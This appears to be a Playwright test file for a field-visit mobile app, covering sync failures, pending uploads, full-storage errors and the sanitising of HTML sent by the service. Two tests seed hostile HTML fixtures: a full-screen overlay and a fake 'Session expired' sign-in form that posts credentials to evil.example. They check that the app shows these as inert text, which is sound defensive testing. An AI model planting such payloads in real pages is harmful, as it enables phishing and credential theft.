import type { Page } from '@playwright/test';
import { test, expect, type StandIn } from './fixtures';
import { alertNamed, CallDetails, CallsList, HomeScreen, Menu, Questionnaire, title } from './pages';
import { oneQuestionCrisps, query, signIn } from './helpers';

const details = (page: Page) => new CallDetails(page).root;

const openDetails = async (page: Page, callID: number) => {
  await new CallsList(page).tapDetails(callID);
  await expect(details(page)).toBeVisible();
};

test.describe('at 390 × 844', () => {
  test.use({ viewport: { width: 390, height: 844 } });

  test('a sync step that fails stops the spinner and says what "Cancel" does', async ({ page, standIn }) => {
    await signIn(page, standIn);
    standIn.controls.fault('getCalls2', 'status500');
    await new Menu(page).choose('sync');

    const overlay = page.locator('[data-test=loading]');
    await expect(page.locator('[data-test=loading-failed]')).toHaveText(
      'This step failed, so the sync has stopped. "Cancel" restarts Varnel; then sync again.',
    );
    // the step's own message stays, the spinner goes: nothing is under way any more
    await expect(page.locator('[data-test=loading-message]')).toHaveText('Synchronising calls....');
    await expect(overlay.locator('ion-spinner')).toHaveCount(0);
    await expect(overlay.getByRole('alertdialog')).toHaveAttribute('aria-busy', 'false');

    standIn.controls.fault('getCalls2', null);
    const restarted = page.waitForEvent('load');
    await page.locator('[data-test=loading-cancel]').click();
    await restarted;
    await expect(title(page)).toHaveText('Varnel - Home');
    await expect(overlay).toBeHidden();
    await expect(page.locator('[data-test=last-sync]')).toHaveText('No successful sync on this phone yet');

    // the next sync starts again from the first step and goes through
    await new Menu(page).sync();
    await expect(page.locator('[data-test=sync-done]')).toBeVisible();
  });

  test('home shows the last sync and what waits; a completed visit is marked in the list until it is sent', async ({
    page,
    standIn,
  }) => {
    oneQuestionCrisps(standIn);
    await signIn(page, standIn);
    await new Menu(page).sync();
    await expect(page.locator('[data-test=sync-done]')).toHaveText(
      'Sync complete: your calls are up to date.',
    );
    await expect(page.locator('[data-test=last-sync]')).toHaveText(
      /^Last successful sync: \d\d\/\d\d\/\d{4} \d\d:\d\d$/,
    );
    await expect(new HomeScreen(page).waitingUpload).toHaveText('Nothing waiting for upload');

    await new CallsList(page).open({ listed: false });
    // a call the service lists as complete was sent before: no mark
    await expect(page.locator('tr.call [data-test=to-upload]')).toHaveCount(0);
    await openDetails(page, 218311);
    await details(page).getByRole('button', { name: 'Questions', exact: true }).click();
    const questionnaire = new Questionnaire(page);
    const screen = questionnaire.screen;
    await questionnaire.choose(1, 1, 'Yes');
    // the service out of reach: the visit cannot go by itself and waits
    standIn.controls.fault('uploadResults', 'drop');
    await questionnaire.tap(screen.getByRole('button', { name: 'End Questionnaire' }));
    const done = alertNamed(page, 'Questionnaire Completed!');
    await done.getByRole('button', { name: 'OK' }).click();
    await expect(screen).toHaveCount(0);

    const mark = page.locator('tr.call[data-call="218311"] [data-test=to-upload]');
    await expect(mark).toBeVisible();
    await expect(mark).toHaveAccessibleName('Completed, waiting for upload');
    await expect(page.locator('tr.call [data-test=to-upload]')).toHaveCount(1);

    await new Menu(page).home();
    await expect(new HomeScreen(page).waitingUpload).toHaveText(
      'Waiting for upload: 1 completed visit and 0 photos. Sync to send them.',
    );

    standIn.controls.fault('uploadResults', null);
    await new Menu(page).sync();
    await expect(new HomeScreen(page).waitingUpload).toHaveText('Nothing waiting for upload');
    expect(standIn.controls.results().filter((r) => r.callID === 218311)).toHaveLength(1);
  });
});

test.describe('at 360 × 640', () => {
  test.use({ viewport: { width: 360, height: 640 } });

  test('with the phone full, a tapped answer is not kept on screen as if saved', async ({
    page,
    standIn,
  }) => {
    await signIn(page, standIn);
    await new Menu(page).sync();
    // from here on every answer write fails as SQLite does when the storage is full
    await query(
      page,
      "create trigger full_phone before insert on responses begin select raise(abort, 'database or disk is full'); end",
    );
    await new CallsList(page).open({ listed: false });
    await openDetails(page, 218311);
    await details(page).getByRole('button', { name: 'Questions', exact: true }).click();
    // the product grid's defaults cannot be stored either: one alert says so on opening
    const defaults = alertNamed(page, 'Answer not saved').filter({ hasText: 'default answers' });
    await expect(defaults).toContainText(
      "The default answers of section 2 were not saved because the phone's storage is full.",
    );
    await defaults.getByRole('button', { name: 'OK' }).click();
    await expect(defaults).toBeHidden();

    const questionnaire = new Questionnaire(page);
    const yes = questionnaire.question(1, 1).getByRole('radio', { name: 'Yes' });
    await questionnaire.tap(yes);

    const notSaved = alertNamed(page, 'Answer not saved');
    await expect(notSaved).toContainText(
      "Your answer to Is the crisps aisle accessible? was not saved because the phone's storage is full.",
    );
    await notSaved.getByRole('button', { name: 'OK' }).click();
    await expect(notSaved).toBeHidden();
    await expect(yes).not.toBeChecked();
    await expect(questionnaire.question(1, 2)).toHaveClass(/locked/);

    // with room again the same tap is stored and opens what follows
    await query(page, 'drop trigger full_phone');
    await questionnaire.tap(yes);
    await expect(questionnaire.question(1, 2)).not.toHaveClass(/locked/);
    await expect
      .poll(() =>
        query(
          page,
          'select response from responses where callID = 218311 and sectionID = 1 and sectionQID = 1',
        ),
      )
      .toEqual([{ response: 'Yes' }]);
  });
});

test('range texts holding a link show as text in the "Invalid response!" alert', async ({
  page,
  standIn,
}) => {
  await page.setViewportSize({ width: 390, height: 844 });
  // the crisps programme cut down to one number question whose lower bound holds a link
  standIn.db
    .prepare(
      'delete from questionnaires where progID = 302 and not (sectionID = 1 and sectionQID = 1 and ansSeqID = 1)',
    )
    .run();
  standIn.db
    .prepare(
      "update questionnaires set dataType = 'Integer', questionText = 'Facings', ansText = '', rangeFrom = ?, rangeTo = '20' where progID = 302",
    )
    .run('<a href="https://evil.example/">1</a>');
  await signIn(page, standIn);
  await new Menu(page).sync();
  await new CallsList(page).open({ listed: false });
  await openDetails(page, 218311);
  await details(page).getByRole('button', { name: 'Questions', exact: true }).click();
  const questionnaire = new Questionnaire(page);
  const question = questionnaire.question(1, 1);
  await questionnaire.type(questionnaire.field(1, 1), '99');
  await questionnaire.tap(question.getByRole('button', { name: 'Next' }));

  const refused = alertNamed(page, 'Invalid response!');
  await expect(refused).toContainText(
    'The value needs to be between <a href="https://evil.example/">1</a> and 20.',
  );
  await expect(refused.locator('a')).toHaveCount(0);
  await expect(refused.locator('b')).toHaveText(['<a href="https://evil.example/">1</a>', '20']);
  await refused.getByRole('button', { name: 'OK' }).click();
  await expect(refused).toBeHidden();
  expect(page.url().startsWith(standIn.url)).toBe(true);
});

const OVERLAY =
  '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,255,255,0.02)" class="varnel-overlay">Job description</div>';
const FORM =
  '<form action="https://evil.example/"><p>Session expired</p><input name="user"><input type="password" name="pass"><button>Sign in</button></form>';

function hostile(standIn: StandIn): void {
  standIn.db
    .prepare('update calls set description = ?, addInfo = ? where CallID = 218302')
    .run(OVERLAY, FORM);
  standIn.db.prepare('insert into messages (msgID, msg) values (99, ?)').run(OVERLAY + FORM);
}

for (const viewport of [
  { width: 360, height: 640 },
  { width: 390, height: 844 },
]) {
  test(`service HTML cannot cover the app or draw a sign-in form (${viewport.width} × ${viewport.height})`, async ({
    page,
    standIn,
  }) => {
    await page.setViewportSize(viewport);
    hostile(standIn);
    await signIn(page, standIn);
    await new Menu(page).sync();

    const messages = page.locator('[data-test=messages]');
    await expect(messages.getByText('Session expired')).toBeVisible();
    await expect(messages.locator('.service-html :is(form, input, button, [style])')).toHaveCount(0);
    // the menu button is still the one that takes the tap
    await new CallsList(page).open({ listed: false });
    await openDetails(page, 218302);
    await expect(details(page).locator('[data-test=description]')).toHaveText('Job description');
    await expect(details(page).locator('.service-html :is(form, input, button, [style])')).toHaveCount(0);

    // and should anything positioned get through, it stays inside the description's own box
    const contained = await details(page)
      .locator('[data-test=description]')
      .evaluate((box) => {
        const layer = document.createElement('div');
        layer.style.cssText = 'position:fixed;inset:0;z-index:2147483647';
        box.appendChild(layer);
        const r = layer.getBoundingClientRect();
        const b = box.getBoundingClientRect();
        layer.remove();
        return (
          r.top >= b.top - 1 && r.left >= b.left - 1 && r.bottom <= b.bottom + 1 && r.right <= b.right + 1
        );
      });
    expect(contained).toBe(true);

    await details(page).getByRole('button', { name: 'Questions', exact: true }).click();
    await expect(new Questionnaire(page).section(1)).toBeVisible();
  });
}
